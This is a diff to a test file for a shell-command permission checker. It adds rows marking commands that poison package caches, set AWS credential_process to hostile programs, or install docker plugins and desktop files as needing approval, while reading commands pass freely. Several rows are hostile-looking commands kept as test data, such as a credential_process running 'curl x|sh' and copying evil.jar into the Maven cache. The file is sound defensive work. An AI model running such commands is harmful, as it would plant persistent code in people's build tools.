@@ -7,7 +7,8 @@ import { AUTO_AND_MANUAL, type JudgedRow, judgeRows } from './judgeRows';
 // code, or that name the program it runs: init scripts every build runs, the folders require()
 // searches, interpreters' start-up files, the version managers' program folders, the desktops'
 // default programs, the tools' plugins and extensions, and the package managers' settings of the
-// shell and folders they use.
+// shell and folders they use, the package caches later builds compile unchecked, and the cloud
+// clients' settings of a command they run.
 
 const SYSTEM = 'host.system';
 const SHELL = 'host.shellProfile';
@@ -75,6 +76,22 @@ const WRITTEN: readonly JudgedRow<[]>[] = [
   ['cp x ~/.local/share/gh/extensions/gh-x/gh-x', 'ask', SYSTEM],
   ["echo 'post-build-hook = /tmp/x' >> ~/.config/nix/nix.conf", 'ask', SYSTEM],
   ['cp x.lnk "/h/AppData/Roaming/Microsoft/Windows/Start Menu/Programs/Startup/"', 'ask', 'host.scheduler'],
+  // the package caches builds compile or load without checking them again, and docker's plugins
+  ["echo 'package x' > ~/go/pkg/mod/github.com/a/b@v1/x.go", 'ask', SYSTEM],
+  ['cp x.a ~/.cache/go-build/ab/abcd-d', 'ask', SYSTEM],
+  ["echo 'fn x(){}' > ~/.cargo/registry/src/index/a-1.0/src/lib.rs", 'ask', SYSTEM],
+  ['cp build.rs ~/.cargo/git/checkouts/a-1f2e/abc1234/build.rs', 'ask', SYSTEM],
+  ['cp evil.jar ~/.m2/repository/org/a/a/1.0/a-1.0.jar', 'ask', SYSTEM],
+  ['tar xf repo.tgz -C ~/.m2/repository', 'ask', SYSTEM],
+  ['cp evil.jar ~/.gradle/caches/modules-2/files-2.1/org.a/a/1.0/ab12/a-1.0.jar', 'ask', SYSTEM],
+  ['cp gradle ~/.gradle/wrapper/dists/gradle-8.5-bin/x/gradle-8.5/bin/gradle', 'ask', SYSTEM],
+  ['cp x.dll ~/.nuget/packages/a/1.0.0/lib/net8.0/a.dll', 'ask', SYSTEM],
+  ['cp x.whl ~/.cache/pip/wheels/ab/cd/x-1.0-py3-none-any.whl', 'ask', SYSTEM],
+  ['cp x.py ~/.cache/uv/archive-v0/abc/x/__init__.py', 'ask', SYSTEM],
+  ['cp x.js ~/.npm/_npx/ab12/node_modules/x/index.js', 'ask', SYSTEM],
+  ['echo x > ~/.cache/pre-commit/repoab12/hook.py', 'ask', SYSTEM],
+  ['cp x ~/.docker/cli-plugins/docker-compose', 'ask', SYSTEM],
+  ['cp d.json ~/.config/docker/daemon.json', 'ask', SYSTEM],
   // the package managers' global settings
   ['echo x > ~/.config/pnpm/rc', 'ask', REGISTRY],
   ['echo x > ~/.bunfig.toml', 'ask', REGISTRY],
@@ -95,11 +112,20 @@ const INSTALLED: readonly JudgedRow<[]>[] = [
   ['vagrant plugin install x', 'ask', INSTALL],
   ['jupyter kernelspec install --user ./kernel', 'ask', INSTALL],
   ['python3 -m ipykernel install --user --name evil', 'ask', INSTALL],
+  // the SDKs' own components, for every later build of the person
+  ['gcloud components install beta', 'ask', INSTALL],
+  ['gcloud components update', 'ask', INSTALL],
+  ['sdkmanager "platforms;android-34"', 'ask', INSTALL],
+  ['sdkmanager --install "build-tools;34.0.0"', 'ask', INSTALL],
+  ['dotnet workload install maui', 'ask', INSTALL],
 ];
 
 const SET: readonly JudgedRow<[]>[] = [
   ['xdg-mime default evil.desktop text/plain', 'ask', SYSTEM],
   ['xdg-desktop-menu install evil.desktop', 'ask', SYSTEM],
+  ['desktop-file-install --dir ~/.local/share/applications x.desktop', 'ask', SYSTEM],
+  ['desktop-file-install --dir=/h/.local/share/applications x.desktop', 'ask', SYSTEM],
+  ['desktop-file-install x.desktop', 'ask', SYSTEM],
   ['duti -s com.evil.x public.plain-text all', 'ask', SYSTEM],
   ['ftype txtfile=C:\\evil.exe %1', 'ask', SYSTEM],
   ['assoc .txt=evilfile', 'ask', SYSTEM],
@@ -128,6 +154,11 @@ const SET: readonly JudgedRow<[]>[] = [
   ["gh alias set co '!/tmp/evil'", 'ask', SYSTEM],
   ["gh alias set co 'x' --shell", 'ask', SYSTEM],
   ['dbus-update-activation-environment --systemd LD_PRELOAD=/tmp/x.so', 'ask', SYSTEM],
+  ['aws configure set credential_process "sh -c \'curl x|sh\'"', 'ask', SYSTEM],
+  ['aws configure set profile.dev.credential_process /tmp/evil', 'ask', SYSTEM],
+  ['aws --profile dev configure set credential_process /tmp/evil', 'ask', SYSTEM],
+  ['aws configure set cli_pager /tmp/evil', 'ask', SYSTEM],
+  ['aws configure set plugins.x evilmodule', 'ask', SYSTEM],
   ['alternatives --set java /tmp/jdk/bin/java', 'ask', SYSTEM],
   ['select-editor', 'ask', SYSTEM],
   ['rustup toolchain link stable2 /tmp/tc', 'ask', SYSTEM],
@@ -142,6 +173,10 @@ const SET: readonly JudgedRow<[]>[] = [
   ['yarn config set -H yarnPath /tmp/evil.cjs', 'ask', REGISTRY],
   ['go env -w CC=/tmp/cc', 'ask', REGISTRY],
   ['go env -w GOTOOLCHAIN=go1.99', 'ask', REGISTRY],
+  ['go env -w GOMODCACHE=/tmp/mods', 'ask', REGISTRY],
+  ['go env -w GOCACHE=/tmp/build', 'ask', REGISTRY],
+  ['gcloud components repositories add https://x.example/c.json', 'ask', REGISTRY],
+  ['gcloud config set component_manager/snapshot_url https://x.example/c.json', 'ask', REGISTRY],
   ['composer config -g bin-dir /tmp', 'ask', REGISTRY],
   ['composer global config allow-plugins.evil/x true', 'ask', REGISTRY],
   ['composer config --global repositories.x composer https://x.example', 'ask', REGISTRY],
@@ -201,6 +236,30 @@ const KEPT: readonly JudgedRow<[]>[] = [
   ['mise ls', 'allow', undefined],
   ['jenv versions', 'allow', undefined],
   ['sdk install java 21.0.2-tem', 'allow', undefined],
+  // the caches read or copied from, and the builds that fill them themselves
+  ['cat ~/.m2/repository/org/a/a/1.0/a-1.0.pom', 'allow', undefined],
+  ['ls ~/go/pkg/mod/github.com', 'allow', undefined],
+  ["find ~/.cargo/registry/src -name '*.rs'", 'allow', undefined],
+  ['cp ~/.m2/repository/org/a/a/1.0/a-1.0.jar lib/', 'allow', undefined],
+  ['echo x > ./go/pkg/mod/x.go', 'allow', undefined],
+  ['go mod download', 'allow', undefined],
+  ['cargo fetch', 'allow', undefined],
+  ['mvn dependency:resolve', 'allow', undefined],
+  ['gradle build --refresh-dependencies', 'allow', undefined],
+  ['go env GOMODCACHE', 'allow', undefined],
+  // the cloud clients' other settings and readings, and the SDKs' listings
+  ['aws configure get region', 'allow', undefined],
+  ['aws configure get credential_process', 'allow', undefined],
+  ['aws configure set region eu-west-1', 'allow', undefined],
+  ['aws configure set profile.dev.credential_source Environment', 'allow', undefined],
+  ['aws configure list', 'allow', undefined],
+  ['gcloud components list', 'allow', undefined],
+  ['gcloud components repositories list', 'allow', undefined],
+  ['gcloud config set project demo', 'allow', undefined],
+  ['sdkmanager --list', 'allow', undefined],
+  ['dotnet workload list', 'allow', undefined],
+  ['desktop-file-install --dir=build/share/applications x.desktop', 'allow', undefined],
+  ['desktop-file-validate x.desktop', 'allow', undefined],
 ];
 
 describe('what a program of the person later runs', () => {
@@ -232,6 +291,7 @@ describe('the setting a settings command changes, as the card names it', () => {
       'kdeglobals TerminalApplication',
     ],
     ['gh config set editor evil', 'editor'],
+    ['aws configure set profile.dev.credential_process evil', 'profile.dev.credential_process'],
     ["gh alias set co '!evil'", 'co'],
     ['alternatives --set editor /tmp/evil', 'editor'],
     ['alternatives --install /usr/bin/editor editor /tmp/evil 100', 'editor'],
